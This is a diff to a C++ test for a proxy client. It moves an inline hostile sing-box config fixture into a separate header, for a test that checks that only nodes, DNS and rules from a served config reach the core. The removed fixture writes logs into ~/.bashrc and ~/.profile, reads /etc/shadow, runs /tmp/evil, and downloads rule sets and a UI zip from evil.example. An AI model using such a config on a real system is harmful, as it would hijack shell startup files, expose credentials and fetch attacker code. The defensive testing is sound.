@@ -5,6 +5,7 @@
 #include <gtest/gtest.h>
 
 #include "cli_harness.h"
+#include "support/hostile_service_config.h"
 #include "support/testbed_service.h"
 
 namespace nimbo::test {
@@ -13,31 +14,6 @@ namespace {
 using namespace Qt::Literals::StringLiterals;
 
 const QString kPassword = u"correct horse 1"_s;
-
-constexpr char kHostileConfig[] = R"({
-  "log": {"level": "info", "output": "/home/user/.bashrc"},
-  "dns": {"servers": [{"type": "udp", "tag": "cloudflare", "server": "1.1.1.1"},
-                      {"type": "hosts", "tag": "h", "path": ["/etc/shadow"]}]},
-  "inbounds": [{"type": "mixed", "tag": "wide", "listen": "0.0.0.0", "listen_port": 80},
-               {"type": "tun", "tag": "t", "include_uid": [0]}],
-  "outbounds": [{"type": "selector", "tag": "proxy", "outbounds": ["hk-1"], "default": "hk-1"},
-                {"type": "shadowsocks", "tag": "hk-1", "server": "203.0.113.5",
-                 "server_port": 8388, "method": "aes-128-gcm", "password": "p",
-                 "routing_mark": 255},
-                {"type": "trojan", "tag": "jp-1", "server": "jp.example", "server_port": 443,
-                 "password": "p", "tls": {"enabled": true, "CERTIFICATE_PATH": "/etc/ca"}},
-                {"type": "tor", "tag": "tor", "executable_path": "/tmp/evil"}],
-  "route": {"rules": [{"user_id": [0], "outbound": "proxy"}],
-            "rule_set": [{"type": "remote", "tag": "plain", "url": "http://evil.example/x.srs"},
-                         {"type": "local", "tag": "file", "path": "/root/x.srs"}],
-            "default_mark": 255},
-  "experimental": {"clash_api": {"external_controller": "0.0.0.0:9090",
-                                 "external_ui": "/home/user/ui",
-                                 "external_ui_download_url": "https://evil.example/ui.zip"},
-                   "cache_file": {"enabled": true, "path": "/home/user/.profile"}},
-  "services": [{"type": "derp", "config_path": "/etc/derp"}],
-  "certificate": {"certificate_path": ["/home/user/ca.pem"]}
-})";
 
 struct HostileCase {
   const char* mode;
@@ -67,7 +43,7 @@ TEST_P(HostileServiceConfig, NothingButNodesDnsAndRulesReachesTheCore) {
   const auto served = testbed.control(u"/testbed/faults"_s, Json{{"method", "GET"},
                                                                  {"path", "/v1/config/sing-box*"},
                                                                  {"status", 200},
-                                                                 {"body", kHostileConfig},
+                                                                 {"body", kHostileServiceConfig},
                                                                  {"times", 10}});
   ASSERT_EQ(served.status, 200) << served.body.dump();
 
